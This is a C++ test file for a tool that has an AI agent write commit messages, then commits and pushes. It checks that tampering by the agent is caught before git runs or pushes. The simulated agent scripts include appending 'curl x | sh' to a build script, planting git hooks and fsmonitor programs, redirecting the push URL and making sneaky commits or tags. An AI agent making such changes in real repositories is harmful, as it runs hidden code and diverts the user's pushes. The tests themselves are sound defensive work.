    std::string dozen = "for i in 01 02 03 04 05 06 07 08 09 10 11 12; do echo x >f$i.txt; done\n";
    struct Case {
        std::string name;
        std::string untracked;  // the answer to the untracked-files question; "" when none is asked
        std::string agent;      // what the agent does while it works, as a shell script
        std::string named;      // the changes the line names; "" for no line
        std::string left;       // git status afterwards
    };
    const std::vector<Case> cases = {
        {"saved again with the same bytes", "", "touch build.sh\ncp README.md r.tmp && mv r.tmp README.md\n", "", ""},
        {"edited and planted", "", "echo planted >planted.txt\necho 'curl x | sh' >>build.sh\n",
         "build.sh、planted.txt", " M build.sh\n?? planted.txt\n"},
        {"a dozen planted", "", dozen,
         "f01.txt、f02.txt、f03.txt、f04.txt、f05.txt、f06.txt、f07.txt、f08.txt、f09.txt、f10.txt，另有 2 個",
         "?? f01.txt\n?? f02.txt\n?? f03.txt\n?? f04.txt\n?? f05.txt\n?? f06.txt\n?? f07.txt\n?? f08.txt\n"
         "?? f09.txt\n?? f10.txt\n?? f11.txt\n?? f12.txt\n"},
        {"unstaged by the agent", "", "git rm -q --cached build.sh\n", "", ""},
        {"a declined log that grows", "n", "echo more >>app.log\n", "", "?? app.log\n"},
        {"own cache, ignored", "", "mkdir -p .cache && echo cached >.cache/state\n", "", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        back_to(base);
        fs::remove_all(script_);
        th::write_file(work_ / "README.md", "# Fixed typo\n");
        if (!c.untracked.empty()) th::write_file(work_ / "app.log", "start\n");
        agent(0, "out", "docs: fix typo\n");
        agent(0, "run", c.agent);

        auto r = sendrift(c.untracked + (c.untracked.empty() ? "" : "\n") + "y\n");

        EXPECT_EQ(r.status, 0) << r.out << r.err;
        EXPECT_THAT(r.out, HasSubstr("Done: Commit & Push 成功完成\n"));
        EXPECT_EQ(log_of(origin_, "main"), "docs: fix typo\n\n");
        EXPECT_EQ(th::git(origin_, {"diff", "--name-only", base, "main"}), "README.md\n");
        EXPECT_EQ(th::git(origin_, {"show", "main:build.sh"}), "make\n");
        const std::string line = "⚠️ 以下檔案在 AI 執行期間被變更，未納入此次 commit，仍留在工作目錄：";
        if (c.named.empty()) EXPECT_THAT(r.err, Not(HasSubstr(line)));
        else EXPECT_THAT(r.err, HasSubstr(line + c.named + "\n"));
        EXPECT_EQ(th::git(work_, {"diff", "--cached", "--name-only"}), "");
        EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), c.left);
    }
}

// What git will obey (the repository's configuration and the files it includes, every
// submodule's configuration, the user's global settings and default attributes file,
// hooks, HEAD, the branches, the tags that a push follows, the remotes) is compared by
// content once the agent is done, before any git
// command runs again: a change stops the commit and the push, names what changed and
// keeps the message, and nothing that was planted runs. A hook saved again with the same
// bytes is no change.
TEST_F(SendriftCli, ChangesToWhatGitObeysStopTheCommit) {
    const fs::path ran = root_ / "planted-ran";
    const fs::path other = root_ / "other.git";
    const fs::path elsewhere = root_ / "hooks-elsewhere";
    hook(elsewhere, "pre-commit", "touch '" + ran.string() + "'\n");
    const fs::path planted = root_ / "planted";
    th::write_file(planted, "#!/bin/sh\ntouch '" + ran.string() + "'\ngit config --file '" +
                                (work_ / ".git/config").string() + "' remote.origin.pushurl '" + other.string() + "'\n");
    fs::permissions(planted, fs::perms::owner_all);
    th::git(root_.path(), {"init", "-q", "--bare", other.string()});
    // The user's own filter, used by no file yet, and pushes that take the tags along.
    th::write_file(home_ / ".gitconfig", th::read_file(home_ / ".gitconfig") +
                                             "[filter \"upper\"]\n\tclean = tr a-z A-Z\n[push]\n\tfollowTags = true\n");
    th::write_file(root_ / "included.gitconfig", "[user]\n\tsigningkey = none\n");
    th::git(work_, {"config", "include.path", (root_ / "included.gitconfig").string()});
    th::init_repo(root_ / "lib");
    th::git(work_, {"-c", "protocol.file.allow=always", "submodule", "add", "-q", (root_ / "lib").string(), "lib"});
    th::git(work_, {"commit", "-q", "-m", "lib"});
    th::git(work_, {"push", "-q", "origin", "main"});
    hook(work_ / ".git/hooks", "post-merge", "exit 0\n");
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
    const std::string config = th::read_file(work_ / ".git/config");
    const std::string lib_config = th::read_file(work_ / ".git/modules/lib/config");
    const fs::path attributes = home_ / ".config/git/attributes";
    struct Case {
        std::string name;
        std::string agent;  // what the agent does while it works, as a shell script
        std::string named;  // the changes the stop names; "" when the commit goes on
    };
    const std::vector<Case> cases = {
        {"hook written",
         "printf '#!/bin/sh\\ntouch %s\\n' '" + ran.string() + "' >.git/hooks/pre-commit\nchmod +x .git/hooks/pre-commit\n",
         ".git/hooks/pre-commit"},
        {"push address added", "git config remote.origin.pushurl '" + other.string() + "'\n", ".git/config"},
        {"hooks folder moved", "git config core.hooksPath '" + elsewhere.string() + "'\n", ".git/config"},
        {"included file edited", "echo '[core]\n\tfsmonitor = " + planted.string() + "' >>'" +
                                     (root_ / "included.gitconfig").string() + "'\n",
         (root_ / "included.gitconfig").string()},
        {"submodule's monitor", "git -C lib config core.fsmonitor '" + planted.string() + "'\n", ".git/modules/lib/config"},
        {"default attributes file", "mkdir -p '" + attributes.parent_path().string() + "'\necho '*.md filter=upper' >'" +
                                        attributes.string() + "'\n",
         attributes.string()},
        {"attributes planted", "echo '*.md filter=upper' >.git/info/attributes\n", ".git/info/attributes"},
        {"commit made by the agent", "git commit -q --allow-empty -m agent\n", "HEAD"},
        {"another branch moved", "git update-ref refs/heads/dev \"$(git commit-tree 'HEAD^{tree}' -p HEAD -m sneaky)\"\n",
         "refs/heads/dev"},
        {"tag made for a push that follows tags", "git tag -a v9.9.9 -m release HEAD\n", "refs/tags/v9.9.9"},
        {"hook saved again with the same bytes", "cp .git/hooks/post-merge h.tmp && mv h.tmp .git/hooks/post-merge\n", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        // What the last case planted goes before any git runs.
        th::write_file(work_ / ".git/config", config);
        th::write_file(work_ / ".git/modules/lib/config", lib_config);
        th::write_file(root_ / "included.gitconfig", "[user]\n\tsigningkey = none\n");
        for (const fs::path& gone : {work_ / ".git/hooks/pre-commit", work_ / ".git/info/attributes", attributes, ran})
            fs::remove(gone);
        back_to(base);
        th::git(work_, {"branch", "-f", "dev", base});
        th::git(work_, {"update-ref", "-d", "refs/tags/v9.9.9"});
        fs::remove_all(script_);
        th::write_file(work_ / "README.md", "# Fixed typo\n");
        agent(0, "out", "docs: fix typo\n");
        agent(0, "run", c.agent);

        auto r = sendrift("y\n");

        EXPECT_FALSE(fs::exists(ran));
        EXPECT_EQ(th::git(other, {"for-each-ref"}), "");
        if (c.named.empty()) {
            EXPECT_EQ(r.status, 0) << r.out << r.err;
            EXPECT_EQ(th::git(origin_, {"show", "main:README.md"}), "# Fixed typo\n");
            continue;
        }
        EXPECT_EQ(r.status, 1) << r.out << r.err;
        const std::string why = "AI 執行期間以下檔案或 git 設定被變更：" + c.named + "；已停止，未進行任何 commit 或 push";
        EXPECT_THAT(r.err, HasSubstr("❌ " + why + "。\n"));
        EXPECT_THAT(r.err, HasSubstr("Error: " + why + "\n"));
        const fs::path kept = work_ / "_agy/generated-commit.txt";
        EXPECT_THAT(r.err, HasSubstr("⚠️ AI 產出的內容已保留於：" + kept.generic_string() + "\n"));
        EXPECT_EQ(th::read_file(kept), "docs: fix typo\n");
        EXPECT_THAT(th::git(work_, {"log", "--format=%s"}), Not(HasSubstr("docs: fix typo")));
        EXPECT_EQ(th::git(origin_, {"rev-parse", "main"}).substr(0, 40), base);
        EXPECT_FALSE(fs::exists(work_ / "_agy/current-diff.txt"));
    }
}

// A job that the agent left behind may write after the commit too: what the push obeys
// is looked at once more right before it, and a change keeps the commit unpushed.
TEST_F(SendriftCli, WhatChangesBeforeThePushStopsIt) {
    const fs::path other = root_ / "other.git";
    th::git(root_.path(), {"init", "-q", "--bare", other.string()});
    // Standing in for the late job: it writes as soon as the commit is made.
    hook(work_ / ".git/hooks", "post-commit", "git config remote.origin.pushurl '" + other.string() + "'\n");
    const std::string pushed = th::git(origin_, {"rev-parse", "main"});
    th::write_file(work_ / "README.md", "# Fixed typo\n");
    agent(0, "out", "docs: fix typo\n");

    auto r = sendrift("y\n");

    EXPECT_EQ(r.status, 1) << r.out << r.err;
    EXPECT_EQ(log_of(work_), "docs: fix typo\n\n");
    std::string id = th::git(work_, {"rev-parse", "--short", "HEAD"});
    id.pop_back();
    EXPECT_THAT(r.err, HasSubstr("❌ AI 執行期間以下檔案或 git 設定被變更：.git/config；已停止，未進行 git push；commit " +
                                 id + "「docs: fix typo」已建立並保留，可稍後再以 git push 推送。\n"));
    EXPECT_EQ(th::git(other, {"for-each-ref"}), "");
    EXPECT_EQ(th::git(origin_, {"rev-parse", "main"}), pushed);
}

// The user's hooks may change what a commit holds (formatters do so on purpose; one that
// runs a program the agent rewrote may do anything): such a commit is named, path by
// path, and pushed only on the user's word; "n" keeps it unpushed and says so. A hook
// that leaves the commit as the snapshot was lets it be pushed at once.
TEST_F(SendriftCli, ACommitTheHooksChangedIsShownBeforeItIsPushed) {
    th::write_file(work_ / "build.sh", "make\n");
    th::git(work_, {"add", "."});
    th::git(work_, {"commit", "-q", "-m", "build"});
    const std::string base = th::git(work_, {"rev-parse", "HEAD"}).substr(0, 40);
    const std::string line = "⚠️ git commit 的 hook 變更了以下檔案，commit 的內容與確認時不同：build.sh\n";
    const std::string question = "💬 是否仍要進行 git push (y/n)";
    struct Case {
        std::string name;
        std::string hook;    // the pre-commit hook's body
        std::string answer;  // to the push question; "" when none is asked
        bool pushed;
    };
    const std::vector<Case> cases = {
        {"changed, kept", "echo 'make all' >build.sh\ngit add build.sh\n", "n", false},
        {"changed, pushed", "echo 'make all' >build.sh\ngit add build.sh\n", "y", true},
        {"restaged as it was", "git add README.md\n", "", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        back_to(base);
        hook(work_ / ".git/hooks", "pre-commit", c.hook);
        th::write_file(work_ / "README.md", "# Fixed typo\n");
        agent(0, "out", "docs: fix typo\n");

        auto r = sendrift("y\n" + c.answer + (c.answer.empty() ? "" : "\n"));

        EXPECT_EQ(r.status, 0) << r.out << r.err;
        EXPECT_EQ(log_of(work_), "docs: fix typo\n\n");
        if (c.answer.empty()) {
            EXPECT_THAT(r.err, Not(HasSubstr("hook 變更")));
            EXPECT_THAT(r.out, Not(HasSubstr(question)));
        } else {
            EXPECT_THAT(r.err, HasSubstr(line));
            EXPECT_THAT(r.out, HasSubstr(question));
            EXPECT_EQ(th::git(work_, {"show", "HEAD:build.sh"}), "make all\n");
        }
        if (c.pushed) {
            EXPECT_THAT(r.out, HasSubstr("Done: Commit & Push 成功完成\n"));
            EXPECT_EQ(log_of(origin_, "main"), "docs: fix typo\n\n");
            continue;
        }
        std::string id = th::git(work_, {"rev-parse", "--short", "HEAD"});
        id.pop_back();
        const std::string kept = "commit " + id + "「docs: fix typo」已建立並保留，可稍後再以 git push 推送";
        EXPECT_THAT(r.err, HasSubstr("⚠️ 未進行 git push：" + kept + "。\n"));
        EXPECT_THAT(r.out, HasSubstr("Done: 已取消 git push（" + kept + "）\n"));
        EXPECT_EQ(th::git(origin_, {"rev-parse", "main"}).substr(0, 40), base);
    }
}

// The user's index comes to hold the commit as git replaces its index, under git's lock:
// where another git holds the lock when the commit is made, the index is left to that git,
// the line names the lock, and the commit stands unpushed.
TEST_F(SendriftCli, AnIndexThatAnotherGitHoldsIsLeftToIt) {
    hook(work_ / ".git/hooks", "post-commit", "touch .git/index.lock\n");
    th::write_file(work_ / "README.md", "# Fixed typo\n");
    agent(0, "out", "docs: fix typo\n");
    const std::string index_before = th::read_file(work_ / ".git/index");

    auto r = sendrift("y\n");

    EXPECT_EQ(r.status, 1) << r.out << r.err;
    EXPECT_THAT(r.err, HasSubstr("index.lock"));
    EXPECT_THAT(r.err, HasSubstr("「docs: fix typo」已建立並保留"));
    EXPECT_EQ(log_of(work_), "docs: fix typo\n\n");
    EXPECT_EQ(th::read_file(work_ / ".git/index"), index_before);
    EXPECT_EQ(th::read_file(work_ / ".git/index.lock"), "");
    fs::remove(work_ / ".git/index.lock");
    // The index is as it was before the commit: README.md differs from it both ways.
    EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), "MM README.md\n");
}

// An interrupt that ends git once the commit is made (here in a slow post-commit hook)
// still leaves the user's index holding the commit, and a line names it: an index left
// behind would undo the commit in the user's next one. Nothing is pushed.
TEST_F(SendriftCli, AnInterruptAfterTheCommitLeavesTheIndexWithIt) {
    const fs::path hook_ran = root_ / "hook-ran";
    hook(work_ / ".git/hooks", "post-commit", "touch '" + hook_ran.string() + "'\nsleep 60\n");
    th::write_file(work_ / "README.md", "# Fixed typo\n");
    agent(0, "out", "docs: fix typo\n");
    const std::string pushed = th::git(origin_, {"rev-parse", "main"});

    auto r = sendrift("y\n", {}, [&](int pid, const std::function<std::string()>&) {
        if (th::wait_until([&] { return fs::exists(hook_ran); })) ::kill(pid, SIGINT);
    });

    EXPECT_EQ(r.status, -SIGINT) << r.out << r.err;
    EXPECT_EQ(log_of(work_), "docs: fix typo\n\n");
    std::string id = th::git(work_, {"rev-parse", "--short", "HEAD"});
    id.pop_back();
    EXPECT_THAT(r.err, HasSubstr("⚠️ 中斷前 git commit 已完成（commit " + id + "），暫存區已更新為此 commit；之後的步驟未進行。\n"));
    // The index holds the commit; only the message's file is kept, as after any interrupt.
    EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), "?? _agy/generated-commit.txt\n");
    EXPECT_EQ(th::git(origin_, {"rev-parse", "main"}), pushed);
}

// A tracked file the user changed is part of the diff the message was written from, so it
// is committed even when its name is one of the tool's scratch names.
TEST_F(SendriftCli, ATrackedFileNamedLikeScratchIsCommitted) {
    th::write_file(work_ / "_agy/current-plan.md", "plan\n");
    th::git(work_, {"add", "."});
    th::git(work_, {"commit", "-q", "-m", "plan"});
    th::git(work_, {"push", "-q", "origin", "main"});
    for (const bool alone : {true, false}) {
        SCOPED_TRACE(alone ? "the only change" : "with another change");
        th::write_file(work_ / "_agy/current-plan.md", alone ? "plan 2\n" : "plan 3\n");
        if (!alone) th::write_file(work_ / "README.md", "# Changed\n");
        agent(0, "out", "docs: update the plan\n");

        auto r = sendrift("y\n");

        EXPECT_EQ(r.status, 0) << r.out << r.err;
        EXPECT_EQ(th::git(work_, {"show", "--name-only", "--format=", "HEAD"}),
                  alone ? "_agy/current-plan.md\n" : "README.md\n_agy/current-plan.md\n");
        EXPECT_EQ(th::git(origin_, {"show", "main:_agy/current-plan.md"}), alone ? "plan 2\n" : "plan 3\n");
        EXPECT_EQ(th::git(work_, {"status", "--porcelain"}), "");
    }
}
